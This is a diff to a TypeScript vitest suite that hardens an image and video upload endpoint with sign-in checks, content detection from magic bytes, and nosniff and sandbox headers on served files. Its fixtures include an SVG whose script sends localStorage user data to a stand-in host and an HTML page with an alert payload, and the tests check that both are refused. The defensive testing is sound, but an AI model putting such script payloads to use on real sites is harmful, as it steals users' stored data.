@@ -1,8 +1,30 @@
+import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
 import { crc32, gzipSync } from 'node:zlib';
 import { describe, expect, it } from 'vitest';
+import { createPlatform } from '../app.ts';
 import { pick, testPlatform } from '../core/testing.ts';
 
 const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 1, 2, 3, 4, 5, 6, 7, 8]);
+const bytes = (...parts: (string | number[])[]) =>
+  new Uint8Array(parts.flatMap((p) => (typeof p === 'string' ? [...Buffer.from(p, 'latin1')] : p)));
+const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0], 'JFIF');
+const GIF = bytes('GIF89a', [1, 0, 1, 0]);
+const WEBP = bytes('RIFF', [4, 0, 0, 0], 'WEBPVP8 ');
+const WEBM = bytes(
+  [0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 1, 0x42, 0x82, 0x84],
+  'webm',
+  [0x42, 0x87],
+);
+const MP4 = bytes([0, 0, 0, 0x18], 'ftypisom', [0, 0, 2, 0]);
+const MOV = bytes([0, 0, 0, 0x14], 'ftypqt  ', [0, 0, 2, 0]);
+const HEIC = bytes([0, 0, 0, 0x18], 'ftypheic', [0, 0, 0, 0]);
+const SVG = bytes(
+  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x.example/?"+localStorage.user_info)</script></svg>',
+);
+const HTML = bytes('<!doctype html><script>alert(document.domain)</script>');
+const UPLOAD = '/v2/nearby/images/upload2';
 
 function form(fields: Record<string, string | Blob>, fileName = 'shot.png'): FormData {
   const f = new FormData();
@@ -13,17 +35,28 @@ function form(fields: Record<string, string | Blob>, fileName = 'shot.png'): For
   return f;
 }
 
+async function signedIn() {
+  const p = testPlatform();
+  const token = await p.signIn('13955556666');
+  const send = (fields: Record<string, string | Blob>, fileName?: string, path = UPLOAD) =>
+    p.app.request(path, {
+      method: 'POST',
+      body: form(fields, fileName),
+      headers: { PlatformType: '2', Authorization: token },
+    });
+  return { p, token, send };
+}
+
 describe('upload', () => {
-  it.each(['/v2/nearby/images/upload2', '/upload/v2/nearby/images/upload2'])(
+  it.each([UPLOAD, '/upload/v2/nearby/images/upload2'])(
     'keeps the file so that its address serves it (%s)',
     async (path) => {
-      const p = testPlatform();
-      // The upload client sends no sign-in token.
-      const res = await p.app.request(path, {
-        method: 'POST',
-        body: form({ fileType: '1', file: new Blob([PNG], { type: 'image/png' }) }),
-        headers: { PlatformType: '2' },
-      });
+      const { p, send } = await signedIn();
+      const res = await send(
+        { fileType: '1', file: new Blob([PNG], { type: 'image/png' }) },
+        'shot.png',
+        path,
+      );
       const answer: unknown = await res.json();
       expect(answer).toMatchObject({ code: '1000' });
       const url = pick(answer, 'data.0');
@@ -40,13 +73,53 @@ describe('upload', () => {
     },
   );
 
-  it('takes a video with file type 25', async () => {
+  it.each([
+    ['no token', undefined],
+    ['an empty token', ''],
+    ['a token nobody was given', 'f00dfeed'],
+  ])('refuses an upload with %s as every signed-out request', async (_name, token) => {
     const p = testPlatform();
-    const res = await p.app.request('/v2/nearby/images/upload2', {
+    const res = await p.app.request(UPLOAD, {
       method: 'POST',
-      body: form({ fileType: '25', file: new Blob([PNG], { type: 'video/webm' }) }, 'clip.webm'),
+      body: form({ fileType: '1', file: new Blob([PNG], { type: 'image/png' }) }),
+      headers: token === undefined ? { PlatformType: '2' } : { PlatformType: '2', Authorization: token },
     });
-    expect(await res.json()).toMatchObject({ code: '1000' });
+    expect(res.status).toBe(200);
+    expect(await res.json()).toEqual({
+      code: 113,
+      message: '登录已过期，请重新登录',
+      success: false,
+      data: null,
+    });
+  });
+
+  // The client's type and file name count for nothing: the bytes say what is stored and served.
+  it.each([
+    ['PNG bytes called an SVG', '1', PNG, 'image/svg+xml', 'x.svg', 'image/png', '.png'],
+    ['JPEG bytes called a page', '1', JPEG, 'text/html', 'x.html', 'image/jpeg', '.jpg'],
+    ['a GIF without a type', '1', GIF, '', 'x', 'image/gif', '.gif'],
+    ['a WebP picture', '1', WEBP, 'image/webp', 'x.webp', 'image/webp', '.webp'],
+    ['a WebM video called a stream', '25', WEBM, 'application/octet-stream', 'v.bin', 'video/webm', '.webm'],
+    ['an MP4 video', '25', MP4, 'video/mp4', 'v.mp4', 'video/mp4', '.mp4'],
+    ['a QuickTime video called an MP4', '25', MOV, 'video/mp4', 'v.mp4', 'video/quicktime', '.mov'],
+  ])('stores %s as what its bytes are', async (_name, fileType, data, declared, fileName, served, ext) => {
+    const { p, send } = await signedIn();
+    const res = await send({ fileType, file: new Blob([data], { type: declared }) }, fileName);
+    const url = String(pick(await res.json(), 'data.0'));
+    expect(url.endsWith(ext)).toBe(true);
+    const got = await p.app.request(new URL(url).pathname);
+    expect(got.headers.get('Content-Type')).toBe(served);
+  });
+
+  it('serves an upload so that nothing in it can run: no sniffing, a sandbox and no sources', async () => {
+    const { p, send } = await signedIn();
+    const url = String(pick(await (await send({ fileType: '1', file: new Blob([PNG]) })).json(), 'data.0'));
+    const got = await p.app.request(new URL(url).pathname);
+    expect(got.headers.get('X-Content-Type-Options')).toBe('nosniff');
+    const csp = (got.headers.get('Content-Security-Policy') ?? '').split(';').map((d) => d.trim());
+    expect(csp).toContain('sandbox');
+    expect(csp).toContain("default-src 'none'");
+    expect(csp.some((d) => d.startsWith('script-src'))).toBe(false);
   });
 
   it.each([
@@ -60,34 +133,68 @@ describe('upload', () => {
     ],
     [
       'a picture that is a video',
-      { fileType: '1', file: new Blob([PNG], { type: 'video/webm' }) },
+      { fileType: '1', file: new Blob([WEBM], { type: 'image/png' }) },
       '1003',
       '文件格式不支持',
     ],
     [
-      'a video that is a document',
-      { fileType: '25', file: new Blob([PNG], { type: 'application/pdf' }) },
+      'a video that is a picture',
+      { fileType: '25', file: new Blob([PNG], { type: 'video/webm' }) },
+      '1003',
+      '文件格式不支持',
+    ],
+    [
+      'a video that is a HEIF still',
+      { fileType: '25', file: new Blob([HEIC], { type: 'video/mp4' }) },
+      '1003',
+      '文件格式不支持',
+    ],
+    [
+      'an SVG with a script',
+      { fileType: '1', file: new Blob([SVG], { type: 'image/svg+xml' }) },
+      '1003',
+      '文件格式不支持',
+    ],
+    [
+      'a page called a picture',
+      { fileType: '1', file: new Blob([HTML], { type: 'image/png' }) },
+      '1003',
+      '文件格式不支持',
+    ],
+    [
+      'a document called a video',
+      { fileType: '25', file: new Blob([HTML], { type: 'video/mp4' }) },
       '1003',
       '文件格式不支持',
     ],
   ])('refuses %s in the upload answer form', async (_name, fields, code, errMessage) => {
-    const p = testPlatform();
-    const res = await p.app.request('/v2/nearby/images/upload2', {
-      method: 'POST',
-      body: form(fields as Record<string, string | Blob>),
-    });
+    const { send } = await signedIn();
+    const res = await send(fields as Record<string, string | Blob>);
     expect(res.status).toBe(200);
     expect(await res.json()).toEqual({ code, errMessage, data: [] });
   });
 
   it('refuses a body that is no form', async () => {
-    const p = testPlatform();
-    const res = await p.app.request('/v2/nearby/images/upload2', {
+    const { p, token } = await signedIn();
+    const res = await p.app.request(UPLOAD, {
       method: 'POST',
       body: 'x',
-      headers: { 'Content-Type': 'multipart/form-data; boundary=zzz' },
+      headers: { 'Content-Type': 'multipart/form-data; boundary=zzz', Authorization: token },
     });
     expect(await res.json()).toMatchObject({ code: '1001', data: [] });
+  });
+
+  it('does not serve a file kept by an earlier run under a type that is no picture or video', async () => {
+    const dir = mkdtempSync(join(tmpdir(), 'uploads-'));
+    try {
+      const id = '0123456789abcdef01234567.svg';
+      writeFileSync(join(dir, id), SVG);
+      writeFileSync(join(dir, `${id}.json`), JSON.stringify({ id, name: 'x.svg', type: 'image/svg+xml' }));
+      const p = createPlatform({ distDir: 'dist', uploadDir: dir, quiet: true });
+      expect((await p.app.request(`/files/uploads/${id}`)).status).toBe(404);
+    } finally {
+      rmSync(dir, { recursive: true, force: true });
+    }
   });
 
   it.each([
